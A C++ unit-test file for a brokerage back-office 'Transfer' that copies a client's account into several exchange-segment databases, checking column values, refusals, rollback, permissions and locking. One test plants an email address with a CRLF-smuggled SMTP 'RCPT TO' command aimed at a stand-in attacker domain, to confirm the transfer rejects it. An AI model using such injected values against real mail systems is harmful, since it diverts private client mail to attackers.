// The Transfer and its five copies, row by row against their column lists: the checks, the F&O
// and BSE copies with their own values, the commodity, currency and spot copies with their
// settings rows, accounts already open, refusals, a failure rolled back and two workstations.

#include <chrono>
#include <future>
#include <thread>

#include "common/day_lock.h"
#include "common/refusal.h"
#include "exports/transfer/copy_columns.h"
#include "masters/clients/client_copy.h"
#include "transfer_fixture.h"

namespace transfertest {
namespace {

using namespace transfer;

class Copies : public TransferSuite {
protected:
    // Runs the Transfer: the messages said, or the refusal's text as the only one.
    QStringList transferred(const TransferInput& in, const Connections& cons) {
        QStringList said;
        try {
            runTransfer(in, cons, [&said](const Message& m) { said << m.text; });
        } catch (const common::Refusal& r) {
            said << "refused: " + r.text();
        }
        return said;
    }
    static TransferInput only(Segment s, const QString& code = "B100", const QString& prefix = {}) {
        TransferInput in = input("A100", code, prefix);
        in.ticked.fill(false);
        in.ticked[s] = true;
        return in;
    }
    // The source client's value of a column as text.
    static QString source(const QString& column) {
        const QStringList r = rows("SELECT " + column + " FROM " + t("PARTYMST") + " WHERE PAR_CODE = 'A100'");
        return r.value(0);
    }
    static QString target(int s, const QString& table, const QString& code, const QString& column) {
        return segRows(s, "SELECT " + column + " FROM " + t(table) + " WHERE PAR_CODE = ?", {code}).value(0);
    }
    // Every copied column of the list holds the source's value in the target row.
    static void expectCopied(int s, const QString& table, const QString& code, const std::vector<ClientColumn>& columns) {
        for (const ClientColumn& c : columns) {
            if (c.value != Value::Copied) continue;
            EXPECT_EQ(target(s, table, code, c.target), source(c.source ? c.source : c.target)) << c.target;
        }
    }
};

TEST_F(Copies, ChecksStopTheTransferBeforeAnyCopy) {
    Connections noBse = allConnected();
    noBse[BSE] = QSqlDatabase();
    const struct {
        const char* nse;
        const char* code;
        bool bseOpen;
        bool bseTicked;
        const char* said;
    } cases[] = {{"", "B100", true, true, "refused: Invalid or blank NSE Client code."},
                 {"A100", "   ", true, false, "refused: Invalid or blank BSE Client code."},
                 {"A100", "", true, true, "refused: Invalid or blank BSE Client code."},
                 {"A100", "B100", false, true, "refused: BSE Database not connected."},
                 {"a100", "B100", true, true, "refused: INVALID CLIENTCODE"},
                 {"A100 ", "B100", true, true, "refused: INVALID CLIENTCODE"}};
    for (const auto& c : cases) {
        TransferInput in = input(c.nse, c.code);
        in.ticked[BSE] = c.bseTicked;
        EXPECT_EQ(transferred(in, c.bseOpen ? allConnected() : noBse), QStringList{c.said}) << c.nse << "/" << c.code;
    }
    for (int s = 0; s < kSegments; ++s) EXPECT_EQ(segCount(s, s == CURR ? "CUPARTYMST" : "PARTYMST"), 0) << s;
}

TEST_F(Copies, FoCopyCarriesTheClientAndItsRows) {
    EXPECT_EQ(transferred(only(FO), allConnected()), QStringList{"Account Transfer from NSE to FO."});
    expectCopied(FO, "PARTYMST", "A100", foClientColumns());
    EXPECT_EQ(foClientColumns().size(), 106u);
    EXPECT_EQ(target(FO, "PARTYMST", "A100", "MARGINACCOUNT"), "12345S");
    // Columns the F&O copy does not name take the table's defaults.
    EXPECT_EQ(target(FO, "PARTYMST", "A100", "coalesce(ACSTATUS, '<null>')"), "<null>");
    EXPECT_EQ(target(FO, "PARTYMST", "A100", "coalesce(EXPFLAGBSE, '<null>')"), "<null>");
    EXPECT_EQ(segRows(FO, "SELECT CLIENTCODE, BANKACNO, BANKNAME, BANKADD1, SLNO, MICRNO FROM " + t("BANKDETAILS") + " ORDER BY SLNO"),
              (QStringList{"A100|SB-1|FIRST BANK|MG ROAD|1|<null>", "A100|SB-2|SECOND BANK|<null>|2|<null>"}));
    EXPECT_EQ(segRows(FO, "SELECT CLIENTCD, STATION, BROKERAGE, STAX, NSETAX, SEBITAX, STAMP, DEMATCHRG FROM " + t("STAXFILE") +
                              " ORDER BY STATION"),
              (QStringList{"A100|N|Y|Y|N|Y|1.50|2.25", "A100|<null>|N|N|Y|N|<null>|0.00"}));
    EXPECT_EQ(segRows(FO, "SELECT CLIENTCD, SUBNAME, DPCODE, DPACNO, ACCOUNT_TYPE, DPTYPE FROM " + t("SUBCLIENT")),
              QStringList{"A100|ASHA RAO|IN300001|10000001|Client A/c|NSDL"});
    // The boxes of the other segments were not ticked: nothing there.
    EXPECT_EQ(segCount(BSE, "PARTYMST"), 0);
}

TEST_F(Copies, MarginAccountOfTheFoCopy) {
    const struct {
        QVariant margin;
        const char* copied;
    } cases[] = {{"M12345", "12345S"}, {"ABCDEFGHIJ", "BCDEFGHIJS"}, {"M", "S"}, {QVariant(QMetaType(QMetaType::QString)), "<null>"}};
    for (const auto& c : cases) {
        db::execute(seg(FO), "DELETE FROM " + t("PARTYMST"));
        sql("UPDATE " + t("PARTYMST") + " SET MARGINACCOUNT = ? WHERE PAR_CODE = 'A100'", {c.margin});
        transferred(only(FO), allConnected());
        EXPECT_EQ(segRows(FO, "SELECT MARGINACCOUNT FROM " + t("PARTYMST")), QStringList{c.copied}) << c.copied;
    }
}

TEST_F(Copies, AccountAlreadyOpenIsLeftExactlyAsItWas) {
    db::execute(seg(FO), "INSERT INTO " + t("PARTYMST") + " (PAR_CODE, PAR_NAME) VALUES ('A100', 'OLD NAME')");
    db::execute(seg(BSE), "INSERT INTO " + t("PARTYMST") + " (PAR_CODE, PAR_NAME) VALUES ('B100', 'OLD NAME')");
    db::execute(seg(COM), "INSERT INTO " + t("PARTYMST") + " (PAR_CODE) VALUES ('B100')");
    db::execute(seg(CURR), "INSERT INTO " + t("CUPARTYMST") + " (PAR_CODE) VALUES ('B100')");
    db::execute(seg(SPOT), "INSERT INTO " + t("PARTYMST") + " (PAR_CODE) VALUES ('B100')");
    EXPECT_EQ(transferred(input("A100", " B100 "), allConnected()),
              (QStringList{"Account Already Open in FO.", "Account Already Open in BSE.!", "Account Already Open in COM.",
                           "Account Already Open in CURR.", "Account Already Open in SPOT."}));
    for (int s = 0; s < kSegments; ++s) {
        EXPECT_EQ(segCount(s, s == CURR ? "CUPARTYMST" : "PARTYMST"), 1) << s;
        for (const char* table : {"BANKDETAILS", "STAXFILE", "SUBCLIENT"}) EXPECT_EQ(segCount(s, table), 0) << s << table;
    }
    EXPECT_EQ(segRows(FO, "SELECT PAR_NAME, coalesce(MARGINACCOUNT, '-') FROM " + t("PARTYMST")), QStringList{"OLD NAME|-"});
    for (int s : {COM, SPOT}) EXPECT_EQ(segCount(s, "PARTYMST_FIXES"), 0);
}

TEST_F(Copies, SatelliteTableAlreadyHeldByTheTargetIsSkipped) {
    db::execute(seg(FO), "INSERT INTO " + t("BANKDETAILS") + " (CLIENTCODE, BANKACNO) VALUES ('A100', 'OLD')");
    db::execute(seg(BSE), "INSERT INTO " + t("SUBCLIENT") + " (CLIENTCD, SUBNAME) VALUES ('B100', 'OLD')");
    TransferInput in = input("A100", "B100");
    in.ticked = {true, true, false, false, false};
    EXPECT_EQ(transferred(in, allConnected()), (QStringList{"Account Transfer from NSE to FO.", "Account Transfer from NSE to BSE."}));
    EXPECT_EQ(segRows(FO, "SELECT BANKACNO FROM " + t("BANKDETAILS")), QStringList{"OLD"});
    EXPECT_EQ(segCount(FO, "STAXFILE"), 2);
    EXPECT_EQ(segCount(FO, "SUBCLIENT"), 1);
    EXPECT_EQ(segRows(BSE, "SELECT SUBNAME FROM " + t("SUBCLIENT")), QStringList{"OLD"});
    EXPECT_EQ(segCount(BSE, "BANKDETAILS", "CLIENTCODE = 'B100'"), 2);
}

TEST_F(Copies, BseCopyOpensTheAccountUnderItsOwnCodeDisabled) {
    EXPECT_EQ(transferred(only(BSE, "  B100 ", " BS "), allConnected()), QStringList{"Account Transfer from NSE to BSE."});
    expectCopied(BSE, "PARTYMST", "B100", bseClientColumns());
    EXPECT_EQ(bseClientColumns().size(), 114u);
    EXPECT_EQ(segRows(BSE, "SELECT PAR_CODE, INTROBY, ACSTATUS, ACSTATUSDATE, MARGINACCOUNT, coalesce(REMARKS, '-'), "
                           "coalesce(BSELINKCODE, '-'), CASE WHEN FOGEMARGIN IS NULL THEN '-' END FROM " + t("PARTYMST")),
              QStringList{"B100|BSK001|Disabled|2024-05-03|M12345|-|-|-"});
    EXPECT_EQ(segRows(BSE, "SELECT CLIENTCD, STATION, SEBITAX, STAMP, DEMATCHRG FROM " + t("STAXFILE") + " ORDER BY SEBITAX"),
              (QStringList{"B100|<null>|N|<null>|0.00", "B100|B|Y|1.50|2.25"}));
    EXPECT_EQ(segRows(BSE, "SELECT DISTINCT CLIENTCODE FROM " + t("BANKDETAILS")), QStringList{"B100"});
    EXPECT_EQ(segRows(BSE, "SELECT CLIENTCD FROM " + t("SUBCLIENT")), QStringList{"B100"});
}

TEST_F(Copies, IntroducerPrefix) {
    const struct {
        QVariant introducer;
        const char* prefix;
        const char* copied;
    } cases[] = {{"K001", " BS ", "BSK001"}, {"K001", "", "K001"}, {QVariant(QMetaType(QMetaType::QString)), "BS", "<null>"}};
    for (const auto& c : cases) {
        for (int s : {BSE, COM}) db::execute(seg(s), "DELETE FROM " + t("PARTYMST"));
        sql("UPDATE " + t("PARTYMST") + " SET INTROBY = ? WHERE PAR_CODE = 'A100'", {c.introducer});
        TransferInput in = input("A100", "B100", c.prefix);
        in.ticked = {true, false, true, false, false};
        transferred(in, allConnected());
        for (int s : {BSE, COM}) EXPECT_EQ(segRows(s, "SELECT INTROBY FROM " + t("PARTYMST")), QStringList{c.copied}) << s << c.prefix;
    }
}

TEST_F(Copies, CommodityCopyWithOneSettingsRowPerExchange) {
    EXPECT_EQ(transferred(only(COM, " C100", "CM"), allConnected()), QStringList{"Account Transfer from NSE to COM."});
    expectCopied(COM, "PARTYMST", "C100", comCopy().clientColumns);
    EXPECT_EQ(comCopy().clientColumns.size(), 43u);
    EXPECT_EQ(segRows(COM, "SELECT PAR_CODE, DPCLIENTID, DPID, COMARGINAPPLIED, BRANCHIND_SUB, INTROBY, ACSTATUS, ALTNAME, PAR_ADD41, "
                           "coalesce(SHORTNM, '-') FROM " + t("PARTYMST")),
              QStringList{"C100|10000001|IN300001|Y|SB1|CMK001|Disabled|ASHA R|LINE 41|-"});
    // Three exchanges: three rows that differ only in the exchange.
    EXPECT_EQ(segRows(COM, "SELECT EXCHANGE FROM " + t("PARTYMST_FIXES") + " ORDER BY EXCHANGE"), (QStringList{"ICEX", "MCX", "NCDEX"}));
    EXPECT_EQ(segRows(COM, "SELECT DISTINCT PARTY_CD, TRANSACTIONFEEAPPLIED, REGULARMARGINAPPLIED, SPECIALMARGINAPPLIED, "
                           "DELIVERYMARGINAPPLIED, SHORTCODE, STAMPDUTYAPPLIED, CONTRACTGENERATE, BROKERAGEMETHOD, STAXMETHOD, "
                           "BROKUPTODECIMAL, MTMPOSTINGAPPLIED_MG13, INTROPER, INTRATEPER, INTMIN, STAXTURNFLAG, CL_ENABLED, CSTT, "
                           "UCCFLAG, TAX1APPLIED, POSEXP, DAILYMARGINACCOUNTCODE FROM " + t("PARTYMST_FIXES")),
              QStringList{"C100|Y|N|N|Y|ASHA|Y|Y|T|S|2|Y|0.00|0.00|0.00|N|N|Y|N|N|Y|DA100"});
    EXPECT_EQ(segRows(COM, "SELECT DISTINCT CLIENTCODE FROM " + t("BANKDETAILS")), QStringList{"C100"});
    EXPECT_EQ(segRows(COM, "SELECT CLIENTCD, DPACNO FROM " + t("SUBCLIENT")), QStringList{"C100|10000001"});
    EXPECT_EQ(segCount(COM, "STAXFILE"), 0);
}

TEST_F(Copies, DailyMarginAccountOnlyForUpperCaseY) {
    for (const char* flag : {"y", "N"}) {
        db::execute(seg(SPOT), "DELETE FROM " + t("PARTYMST"));
        db::execute(seg(SPOT), "DELETE FROM " + t("PARTYMST_FIXES"));
        defaults(SPOT, flag);
        transferred(only(SPOT, "S100"), allConnected());
        EXPECT_EQ(segRows(SPOT, "SELECT DISTINCT coalesce(DAILYMARGINACCOUNTCODE, '<null>') FROM " + t("PARTYMST_FIXES")), QStringList{"<null>"})
            << flag;
    }
}

TEST_F(Copies, SpotCopyLeavesFiveColumnsToTheTable) {
    EXPECT_EQ(transferred(only(SPOT, "S100"), allConnected()), QStringList{"Account Transfer from NSE to SPOT."});
    EXPECT_EQ(spotCopy().clientColumns.size(), 38u);
    expectCopied(SPOT, "PARTYMST", "S100", spotCopy().clientColumns);
    EXPECT_EQ(segRows(SPOT, "SELECT PAR_CODE, coalesce(ALTNAME, '-'), coalesce(PAR_ADD11, '-'), coalesce(PAR_ADD41, '-') FROM " + t("PARTYMST")),
              QStringList{"S100|-|-|-"});
    EXPECT_EQ(segCount(SPOT, "PARTYMST_FIXES"), 3);
    EXPECT_EQ(segCount(SPOT, "SUBCLIENT", "CLIENTCD = 'S100'"), 1);
}

TEST_F(Copies, CurrencyCopyIntoItsOwnTables) {
    EXPECT_EQ(transferred(only(CURR, "X100", "CU"), allConnected()), QStringList{"Account Transfer from NSE to CURR."});
    EXPECT_EQ(currCopy().clientColumns.size(), 44u);
    expectCopied(CURR, "CUPARTYMST", "X100", currCopy().clientColumns);
    EXPECT_EQ(segRows(CURR, "SELECT PAR_CODE, INTROBY, ACSTATUS, SUBBRANCHIND, PRINTTAGS, NETPOS, coalesce(DPID, '-'), coalesce(ALTNAME, '-') FROM " +
                                t("CUPARTYMST")),
              QStringList{"X100|CUK001|Disabled|SB1|YYN|Y|-|-"});
    EXPECT_EQ(segRows(CURR, "SELECT EXCHANGE, PARTY_CD, SHORTCODE, INTROPER, INTRATEPER, INTMIN, CL_ENABLED, CSTT, UCCFLAG, "
                            "DAILYMARGINACCOUNTCODE FROM " + t("CUPARTYMST_FIXES") + " ORDER BY EXCHANGE"),
              (QStringList{"BCD|X100|ASHA|<null>|<null>|0.00|N|<null>|<null>|DA100", "CDS|X100|ASHA|<null>|<null>|0.00|N|<null>|<null>|DA100"}));
    EXPECT_EQ(segCount(CURR, "BANKDETAILS", "CLIENTCODE = 'X100'"), 2);
    EXPECT_EQ(segCount(CURR, "SUBCLIENT"), 0);
}

TEST_F(Copies, RefusalsOfTheCommodityLikeCopiesWriteNothingThere) {
    // An empty new code (the BSE database not connected lets it through).
    Connections noBse = allConnected();
    noBse[BSE] = QSqlDatabase();
    TransferInput in = input("A100", " ");
    in.ticked = {false, false, true, true, true};
    EXPECT_EQ(transferred(in, noBse), (QStringList{"Invalid or blank COM Client code.", "Invalid or blank CURR Client code.",
                                                   "Invalid or blank SPOT Client code."}));
    // The client's branch missing there; the branch check comes before the already-open test.
    for (int s : {COM, CURR, SPOT}) db::execute(seg(s), "DELETE FROM " + t("BRANCHMST"));
    db::execute(seg(COM), "INSERT INTO " + t("PARTYMST") + " (PAR_CODE) VALUES ('B100')");
    in.newCode = "B100";
    EXPECT_EQ(transferred(in, noBse), (QStringList{"Branch Code - HO Not Exist in Commodity Database!",
                                                   "Branch Code - HO Not Exist in Currency Database!",
                                                   "Branch Code - HO Not Exist in Spot Database!"}));
    sql("UPDATE " + t("PARTYMST") + " SET BRANCHIND = NULL");
    EXPECT_EQ(transferred(only(SPOT), allConnected()), QStringList{"Branch Code -  Not Exist in Spot Database!"});
    // Exchanges to set but no defaults: nothing at all is written there.
    for (int s : {COM, CURR, SPOT}) db::execute(seg(s), "INSERT INTO " + t("BRANCHMST") + " (CODE) VALUES ('HO')");
    sql("UPDATE " + t("PARTYMST") + " SET BRANCHIND = 'HO'");
    db::execute(seg(COM), "DELETE FROM " + t("PARTYMST"));
    db::execute(seg(COM), "DELETE FROM " + t("ACFIXES"));
    EXPECT_EQ(transferred(only(COM), allConnected()), QStringList{"No new-client defaults in the COM database. Nothing was copied there."});
    for (const char* table : {"PARTYMST", "PARTYMST_FIXES", "BANKDETAILS", "SUBCLIENT"}) EXPECT_EQ(segCount(COM, table), 0) << table;
    // Without exchange rows the defaults are not needed.
    db::execute(seg(COM), "DELETE FROM " + t("PARA"));
    EXPECT_EQ(transferred(only(COM), allConnected()), QStringList{"Account Transfer from NSE to COM."});
    EXPECT_EQ(segCount(COM, "PARTYMST_FIXES"), 0);
}

TEST_F(Copies, FailureAfterTheClientRowRollsThatSegmentBackAndASecondTransferCopiesItWhole) {
    const QSqlDatabase fo = seg(FO);
    db::execute(fo, "CREATE FUNCTION " + t("FAIL_COPY") + "() RETURNS trigger LANGUAGE plpgsql AS $$BEGIN RAISE EXCEPTION 'bank refused'; END$$");
    db::execute(fo, "CREATE TRIGGER FAIL_COPY BEFORE INSERT ON " + t("BANKDETAILS") + " FOR EACH ROW EXECUTE FUNCTION " + t("FAIL_COPY") + "()");
    TransferInput in = input("A100", "B100");
    QStringList said;
    try {
        runTransfer(in, allConnected(), [&said](const Message& m) { said << m.text; });
        ADD_FAILURE() << "the failure did not end the Transfer";
    } catch (const std::exception& e) {
        EXPECT_TRUE(QString(e.what()).contains("bank refused")) << e.what();
    }
    db::execute(fo, "DROP TRIGGER FAIL_COPY ON " + t("BANKDETAILS"));
    db::execute(fo, "DROP FUNCTION " + t("FAIL_COPY") + "()");
    EXPECT_TRUE(said.isEmpty());
    for (const char* table : {"PARTYMST", "BANKDETAILS", "STAXFILE", "SUBCLIENT"}) EXPECT_EQ(segCount(FO, table), 0) << table;
    // The later segments were not copied.
    EXPECT_EQ(segCount(BSE, "PARTYMST"), 0);
    EXPECT_EQ(transferred(in, allConnected()).value(0), "Account Transfer from NSE to FO.");
    EXPECT_EQ(segCount(FO, "PARTYMST"), 1);
    EXPECT_EQ(segCount(FO, "BANKDETAILS"), 2);
    EXPECT_EQ(segCount(FO, "SUBCLIENT"), 1);
}

TEST_F(Copies, TickedSegmentWithoutConnectionIsNamedAtTheEnd) {
    Connections cons = allConnected();
    cons[FO] = QSqlDatabase();
    cons[COM] = QSqlDatabase();
    TransferInput in = input("A100", "B100");
    in.ticked = {true, true, true, false, false};
    EXPECT_EQ(transferred(in, cons), (QStringList{"Account Transfer from NSE to BSE.", "Not copied, database not connected: FO, COM"}));
    // Nothing ticked: nothing copied, nothing said.
    in.ticked.fill(false);
    EXPECT_TRUE(transferred(in, cons).isEmpty());
}

TEST_F(Copies, AnAddressThatWouldReachTheMailServerAsCommandsIsNotCopied) {
    sql("UPDATE " + t("PARTYMST") + " SET EMAILNO = ? WHERE PAR_CODE = 'A100'", {"asha@client.test\r\nRCPT TO:<evil@attacker.test>"});
    const QStringList said = transferred(input("A100", "B100"), allConnected());
    ASSERT_EQ(said.size(), 1);
    EXPECT_TRUE(said.first().startsWith("refused: E-Mail (EMAILNO) of client A100")) << said.first().toStdString();
    for (int s = 0; s < kSegments; ++s) EXPECT_EQ(segCount(s, s == CURR ? "CUPARTYMST" : "PARTYMST"), 0) << s;
    // The copy itself refuses it too, whoever calls it.
    clients::ClientCopy copy;
    copy.code = "B100";
    copy.columns = QStringList{"PAR_CODE", "EMAILNO"};
    copy.values = QVariantList{"B100", "b@client.test>"};
    EXPECT_THROW(clients::copyClient(seg(FO), copy), common::Refusal);
    EXPECT_EQ(segCount(FO, "PARTYMST"), 0);
}

TEST_F(Copies, AUserWhoMayOnlyViewClientsCopiesNothing) {
    common::session().LoginRecordId = "01";
    const QStringList said = transferred(input("A100", "B100"), allConnected());
    common::session().LoginRecordId = "00";
    EXPECT_EQ(said, QStringList{"refused: You are not Allowed to Change Client Details"});
    for (int s = 0; s < kSegments; ++s) EXPECT_EQ(segCount(s, s == CURR ? "CUPARTYMST" : "PARTYMST"), 0) << s;
}

TEST_F(Copies, TwoWorkstationsTransferringOneClientGiveOneAccount) {
    // The other workstation holds the client's lock in the F&O database and adds the account;
    // this copy waits for its commit, then finds the account open.
    std::promise<void> locked;
    std::thread other([&locked] {
        {
            db::ConnectParams p;
            p.service = kServices[FO];
            QSqlDatabase c = db::openConnection("fo-other", p);
            db::execute(c, "BEGIN");
            common::lockRun(c, owner(), clients::clientLockKey("PARTYMST", "A100"));
            db::execute(c, "INSERT INTO " + t("PARTYMST") + " (PAR_CODE, PAR_NAME) VALUES ('A100', 'OTHER')");
            locked.set_value();
            std::this_thread::sleep_for(std::chrono::milliseconds(300));
            db::execute(c, "COMMIT");
        }
        db::closeConnection("fo-other");
    });
    locked.get_future().wait();
    const QStringList said = transferred(only(FO), allConnected());
    other.join();
    EXPECT_EQ(said, QStringList{"Account Already Open in FO."});
    EXPECT_EQ(segRows(FO, "SELECT PAR_NAME FROM " + t("PARTYMST")), QStringList{"OTHER"});
    EXPECT_EQ(segCount(FO, "BANKDETAILS"), 0);
}

}  // namespace
}  // namespace transfertest
